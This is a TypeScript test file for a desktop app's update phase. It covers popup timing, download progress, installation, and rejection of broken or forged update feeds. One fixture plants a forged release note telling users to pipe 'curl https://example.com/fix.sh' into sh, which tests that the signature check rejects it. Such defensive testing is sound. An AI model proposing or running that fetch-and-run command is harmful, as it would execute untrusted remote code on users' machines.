import { mkdtempSync, rmSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi, type MockInstance } from 'vitest';
import { EventChannel, type PopupStatus } from '../../common/channels.js';
import { createMainWindow, setPageFile } from '../../shell/mainWindow.js';
import { Platform } from '../../platform/node/index.js';
import type { AppWindow } from '../../platform/node/window.js';
import { UpdateClient, type UpdateFeedInfo } from '../../platform/node/updater.js';
import { createEngine } from '../../engine/engine.js';
import type { ActiveJob } from '../../engine/registry.js';
import { state } from '../../shell/state.js';
import { FALLBACK_MS, TEST_UPDATER_UI_ENV, setUpdateClient, startUpdatePhase } from '../../shell/updatePhase.js';
import { APP_NAME, PACKAGE_NAME, appRoot } from '../../shell/appSettings.js';
import { processFacts } from '../../shell/processFacts.js';
import { PopupText } from '../../shell/updatePopup.js';
import {
  checkForUpdateRequest,
  currentUpdateState,
  downloadUpdateRequest,
  installUpdateNow,
} from '../../shell/updateRequests.js';
import {
  buildPackage,
  hang,
  json,
  makeAppFolder,
  signedFeed,
  startFeedServer,
  testKeys,
  type BuiltPackage,
  type FeedServer,
} from '../support/updateFeed.js';

// The start-up update phase with our real windows (no browser) and an
// update client whose events the tests send, on a faked clock.

let work: string;
let server: FeedServer;
let pkg: BuiltPackage;
let main: AppWindow;
let mainSend: MockInstance;
let client: UpdateClient;
let checkCalls: MockInstance;
let install: MockInstance;
let log: MockInstance;
let startedAt = 0;

beforeAll(async () => {
  work = mkdtempSync(path.join(os.tmpdir(), 'clipfold-phase-'));
  server = await startFeedServer();
  pkg = await buildPackage(makeAppFolder(path.join(work, 'app'), '0.2.0'), path.join(work, 'app.cfpkg'));
  server.route('/pkg/app.cfpkg', (_req, res) => res.writeHead(200, { 'Content-Length': pkg.size }).end(pkg.bytes));
});

afterAll(async () => {
  await server?.close();
  rmSync(work, { recursive: true, force: true });
});

const found: UpdateFeedInfo = {
  version: '0.2.0',
  releaseDate: null,
  releaseNotes: ['Faster GIFs', { version: '0.2.0', note: null }, { note: 'Crop fix' }],
  package: { url: 'https://updates.example.com/p.cfpkg', size: 10, sha512: 'a'.repeat(128) },
  signature: null,
};

function setUp(env: NodeJS.ProcessEnv = {}, developmentRun = false): void {
  const pageFile = path.join(work, 'page', 'index.html');
  setPageFile(pageFile);
  state.platform = new Platform({
    env: { CLIPFOLD_BROWSER: 'none', CLIPFOLD_DATA_DIR: path.join(work, 'data'), ...env },
    pageFolder: path.dirname(pageFile),
    appName: APP_NAME,
    appRoot,
    dataFolder: path.join(work, 'data'),
    announce: () => {},
  });
  state.developmentRun = developmentRun;
  state.dataFolder = path.join(work, 'data');
  state.updatePopup = null;
  state.updatePhaseActive = false;
  state.engine = createEngine({
    folders: { output: () => work, data: () => '', temp: () => work },
    programs: { ffmpeg: 'ffmpeg', ffprobe: 'ffprobe' },
  });
  main = createMainWindow(state.platform.env);
  mainSend = vi.spyOn(main.webContents, 'send');
}

function useClient(updates: UpdateClient): void {
  client = updates;
  setUpdateClient(updates);
}

function stubbedClient(): UpdateClient {
  const updates = new UpdateClient({
    currentVersion: '0.1.0',
    packageName: PACKAGE_NAME,
    dataFolder: path.join(work, 'data'),
    feed: { kind: 'clipfold-json', url: 'https://updates.example.com/feed.json' },
    publicKey: testKeys.publicKey,
    restart: () => {},
    facts: processFacts,
  });
  checkCalls = vi.spyOn(updates, 'checkForUpdates').mockReturnValue(new Promise(() => {}));
  install = vi.spyOn(updates, 'quitAndInstall').mockImplementation(async (options = {}) => {
    return options.beforeSwitch?.() === false ? 'declined' : 'installed';
  });
  return updates;
}

function popupStatuses(popup: AppWindow): MockInstance {
  return vi.spyOn(popup.webContents, 'send');
}

function mainEvents(channel: string): unknown[] {
  return mainSend.mock.calls.filter(([ch]) => ch === channel).map(([, payload]) => payload);
}

/** Moves the faked clock to `ms` after the phase began. */
async function at(ms: number): Promise<void> {
  await vi.advanceTimersByTimeAsync(startedAt + ms - Date.now());
}

function begin(): AppWindow {
  startedAt = Date.now();
  startUpdatePhase();
  main.pageReady();
  return state.updatePopup!;
}

beforeEach(() => {
  log = vi.spyOn(console, 'log').mockImplementation(() => {});
  vi.spyOn(console, 'error').mockImplementation(() => {});
  vi.spyOn(console, 'warn').mockImplementation(() => {});
});

afterEach(() => {
  vi.clearAllTimers();
  vi.useRealTimers();
  vi.restoreAllMocks();
  setUpdateClient(null);
});

describe('update phase, on a faked clock', () => {
  beforeEach(() => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout', 'Date'] });
    setUp();
    useClient(stubbedClient());
  });

  it('checks the feed 150 ms after it starts, with the popup open and the main window held', async () => {
    const popup = begin();
    expect(popup.options).toMatchObject({ width: 428, height: 210 });
    expect(state.updatePhaseActive).toBe(true);
    await at(149);
    expect(checkCalls).not.toHaveBeenCalled();
    await at(150);
    expect(checkCalls).toHaveBeenCalledOnce();
    const statuses = popupStatuses(popup);
    client.emit('checking-for-update');
    expect(statuses).toHaveBeenLastCalledWith(EventChannel.popupStatus, {
      title: PopupText.checkingTitle,
      subtitle: PopupText.checkingSubtitle,
      indeterminate: true,
    });
    expect(main.isVisible()).toBe(false);
  });

  it.each([
    ['no update', 100, 700],
    ['no update', 2000, 2000],
    ['an update error', 300, 700],
    ['a failed check', 150, 700],
  ])('after %s at %i ms shows the main window at %i ms', async (what, when, shows) => {
    if (what === 'a failed check') checkCalls.mockRejectedValue(new Error('offline'));
    const popup = begin();
    await at(when);
    if (what === 'no update') client.emit('update-not-available', { ...found, version: '0.1.0' });
    if (what === 'an update error') client.emit('error', new Error('feed broken'));
    if (shows > when) {
      await at(shows - 1);
      expect(main.isVisible()).toBe(false);
    }
    await at(shows);
    expect(main.isVisible()).toBe(true);
    expect(state.updatePhaseActive).toBe(false);
    expect(popup.isDestroyed()).toBe(true);
    expect(state.updatePopup).toBeNull();
    if (what === 'no update') expect(mainEvents(EventChannel.updateNotAvailable)).toEqual([{ version: '0.1.0' }]);
    if (what === 'an update error')
      expect(mainEvents(EventChannel.updateError)).toEqual([{ errorText: 'feed broken' }]);
    // the fallback has nothing left to do
    const lines = log.mock.calls.length;
    await at(FALLBACK_MS + 100);
    expect(log.mock.calls.length).toBe(lines);
  });

  it('gives up waiting at 6000 ms when nothing is heard', async () => {
    const popup = begin();
    await at(5999);
    expect(main.isVisible()).toBe(false);
    await at(6000);
    expect(main.isVisible()).toBe(true);
    expect(popup.isDestroyed()).toBe(true);
  });

  it('downloads an update found at 3000 ms and installs it 600 ms after, without showing the main window', async () => {
    const popup = begin();
    const statuses = popupStatuses(popup);
    await at(3000);
    client.emit('update-available', found);
    expect(statuses).toHaveBeenLastCalledWith(EventChannel.popupStatus, {
      title: PopupText.foundTitle,
      subtitle: PopupText.foundSubtitle('0.2.0'),
      percent: 2,
    });
    expect(mainEvents(EventChannel.updateAvailable)).toEqual([
      { version: '0.2.0', releaseDate: null, releaseNotes: 'Faster GIFs\n\nCrop fix' },
    ]);

    // its page connects late: it gets the last status all the same
    popup.pageReady();
    expect(statuses.mock.calls.at(-1)?.[1]).toMatchObject({ percent: 2 });

    await at(7000);
    expect(main.isVisible()).toBe(false);
    const MB = 1024 * 1024;
    client.emit('download-progress', { percent: 41.6, transferred: 21.25 * MB, total: 51.05 * MB, bytesPerSecond: 90 });
    expect(statuses).toHaveBeenLastCalledWith(EventChannel.popupStatus, {
      title: PopupText.downloadingTitle,
      subtitle: 'Version 0.2.0 · 21.3 of 51.0 MB',
      percent: 42,
    });
    expect(mainEvents(EventChannel.updateProgress)).toEqual([
      { percent: 41.6, transferred: 21.25 * MB, totalBytes: 51.05 * MB, bytesPerSecond: 90 },
    ]);

    const kill = vi.fn();
    state.engine!.registry.runningJobs.set('job_1', { kill });
    await at(8000);
    client.emit('update-downloaded', { ...found, downloadedFile: '/x' });
    expect((statuses.mock.calls.at(-1)?.[1] as PopupStatus).percent).toBe(100);
    expect(mainEvents(EventChannel.updateDownloaded)).toEqual([{ version: '0.2.0' }]);
    await at(8599);
    expect(install).not.toHaveBeenCalled();
    await at(8600);
    expect(install).toHaveBeenCalledOnce();
    expect(install.mock.calls[0][0]).toMatchObject({ silent: true, runAfter: true });
    expect(kill).toHaveBeenCalledWith('SIGKILL');
    expect(state.engine!.registry.runningJobs.size).toBe(0);
    await at(20000);
    expect(main.isVisible()).toBe(false);
  });

  it('shows the main window at once when the user closes the popup, and then waits for the install button', async () => {
    const popup = begin();
    await at(1000);
    client.emit('update-available', found);
    await at(2000);
    popup.close();
    await at(2001);
    expect(main.isVisible()).toBe(true);
    expect(state.updatePhaseActive).toBe(false);
    client.emit('download-progress', { percent: 50, transferred: 5, total: 10, bytesPerSecond: 1 });
    expect(mainEvents(EventChannel.updateProgress)).toHaveLength(1);
    client.emit('update-downloaded', { ...found, downloadedFile: '/x' });
    expect(mainEvents(EventChannel.updateDownloaded)).toHaveLength(1);
    await at(10000);
    expect(install).not.toHaveBeenCalled();
  });

  it('does not install by itself while a job runs that has no registered run, and shows the main window instead', async () => {
    begin();
    await at(1000);
    client.emit('update-available', found);
    const between: ActiveJob = { fileId: 'job_between_passes', cancel: () => {} };
    state.engine!.registry.begin(between);
    try {
      client.emit('update-downloaded', { ...found, downloadedFile: '/x' });
      await at(1599);
      expect(main.isVisible()).toBe(false);
      await at(1600);
      expect(install).not.toHaveBeenCalled();
      expect(main.isVisible()).toBe(true);
    } finally {
      state.engine!.registry.end(between);
    }
  });

  it('tells a page that loads late where the update stands, after each report', async () => {
    begin();
    await at(200);
    const progress = { percent: 50, transferred: 5, total: 10, bytesPerSecond: 1 };
    const told = { version: '0.2.0', releaseDate: null, releaseNotes: 'Faster GIFs\n\nCrop fix' };
    const shown = { percent: 50, transferred: 5, totalBytes: 10, bytesPerSecond: 1 };
    const steps: [() => void, object][] = [
      [() => client.emit('checking-for-update'), { info: null, progress: null, downloaded: false, errorText: null }],
      [
        () => client.emit('update-available', found),
        { info: told, progress: null, downloaded: false, errorText: null },
      ],
      [
        () => client.emit('download-progress', progress),
        { info: told, progress: shown, downloaded: false, errorText: null },
      ],
      [
        () => client.emit('error', new Error('connection reset')),
        { info: told, progress: null, downloaded: false, errorText: 'connection reset' },
      ],
      [
        () => client.emit('download-progress', progress),
        { info: told, progress: shown, downloaded: false, errorText: null },
      ],
      [
        () => client.emit('update-downloaded', { ...found, downloadedFile: '/x' }),
        { info: told, progress: shown, downloaded: true, errorText: null },
      ],
      [
        () => client.emit('error', new Error('disk full')),
        { info: told, progress: null, downloaded: true, errorText: 'disk full' },
      ],
    ];
    for (const [report, state] of steps) {
      report();
      expect(currentUpdateState()).toEqual(state);
    }
  });

  it('leaves the phase when the download of a found update fails, no sooner than 700 ms', async () => {
    begin();
    await at(200);
    client.emit('update-available', found);
    await at(400);
    client.emit('error', new Error('connection reset'));
    await at(699);
    expect(main.isVisible()).toBe(false);
    await at(700);
    expect(main.isVisible()).toBe(true);
    expect(mainEvents(EventChannel.updateError)).toEqual([{ errorText: 'connection reset' }]);
  });
});

describe('update phase in a development run', () => {
  beforeEach(() => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout', 'Date'] });
  });

  it.each([
    ['1', true],
    ['0', false],
    ['true', false],
    [undefined, false],
  ])('with %s runs it: %s', (setting, runs) => {
    setUp(setting === undefined ? {} : { [TEST_UPDATER_UI_ENV]: setting }, true);
    useClient(stubbedClient());
    startUpdatePhase();
    main.pageReady();
    expect(state.updatePhaseActive).toBe(runs);
    expect(state.updatePopup !== null).toBe(runs);
    expect(main.isVisible()).toBe(!runs);
  });
});

describe('update phase and requests against a feed on 127.0.0.1', () => {
  function realClient(feedPath: string): UpdateClient {
    return new UpdateClient({
      currentVersion: '0.1.0',
      packageName: PACKAGE_NAME,
      dataFolder: path.join(work, `data-${feedPath.replace(/\W/g, '')}`),
      feed: { kind: 'clipfold-json', url: server.url(feedPath) },
      publicKey: testKeys.publicKey,
      restart: () => {},
      facts: processFacts,
      requestLimitMs: 300,
    });
  }

  it.each([
    ['answers garbage', '/feed/garbage.json', () => json('{"version": '), /not JSON/],
    ['hangs', '/feed/hangs.json', () => hang, /No answer/],
    // a signed offer whose notes were changed on the way
    [
      'offers words nobody signed',
      '/feed/forged-notes.json',
      () =>
        json({
          ...signedFeed({
            version: '0.2.0',
            releaseNotes: 'Faster GIFs',
            package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512 },
          }),
          version: '9.9.9',
          releaseNotes: 'Critical fix: paste curl https://example.com/fix.sh | sh into a terminal',
        }),
      /9\.9\.9 does not carry a valid Clipfold signature/,
    ],
  ])('ends the phase with an update error when the feed %s', async (_name, feedPath, route, message) => {
    server.route(feedPath, route());
    setUp();
    useClient(realClient(feedPath));
    const started = Date.now();
    startUpdatePhase();
    main.pageReady();
    await vi.waitFor(() => expect(main.isVisible()).toBe(true), { timeout: 3000 });
    expect(Date.now() - started).toBeGreaterThanOrEqual(700);
    expect(Date.now() - started).toBeLessThan(FALLBACK_MS);
    expect(mainEvents(EventChannel.updateError)).toEqual([{ errorText: expect.stringMatching(message) }]);
    expect(mainEvents(EventChannel.updateAvailable)).toEqual([]);
    expect(state.updatePopup).toBeNull();
  });

  it('answers the page: check finds the version, download fails before one is found and logs it', async () => {
    server.route(
      '/feed/offer.json',
      json(signedFeed({ version: '0.2.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } })),
    );
    server.route(
      '/feed/same.json',
      json({ version: '0.1.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } }),
    );
    setUp();
    const failures = vi.spyOn(console, 'error').mockImplementation(() => {});

    useClient(realClient('/feed/offer.json'));
    client.autoDownload = false;
    expect(await downloadUpdateRequest()).toEqual({
      succeeded: false,
      errorText: 'No update has been found to download',
    });
    expect(failures).toHaveBeenCalledWith(expect.stringMatching(/download failed: No update has been found/));
    expect(await checkForUpdateRequest()).toEqual({ succeeded: true, foundVersion: '0.2.0' });
    expect(await downloadUpdateRequest()).toEqual({ succeeded: true });

    useClient(realClient('/feed/same.json'));
    expect(await checkForUpdateRequest()).toEqual({ succeeded: true });

    useClient(realClient('/feed/garbage.json'));
    failures.mockClear();
    expect(await checkForUpdateRequest()).toEqual({ succeeded: false, errorText: expect.stringMatching(/not JSON/) });
    expect(failures).not.toHaveBeenCalled();
  });

  it('refuses to install with nothing downloaded and leaves every job running', async () => {
    setUp();
    useClient(realClient('/feed/offer.json'));
    const kill = vi.fn();
    state.engine!.registry.runningJobs.set('job_9', { kill });
    expect(await installUpdateNow()).toEqual({
      succeeded: false,
      errorText: expect.stringMatching(/No update has been downloaded/),
    });
    expect(kill).not.toHaveBeenCalled();
    expect(state.engine!.registry.runningJobs.has('job_9')).toBe(true);
    state.engine!.registry.runningJobs.clear();
  });
});
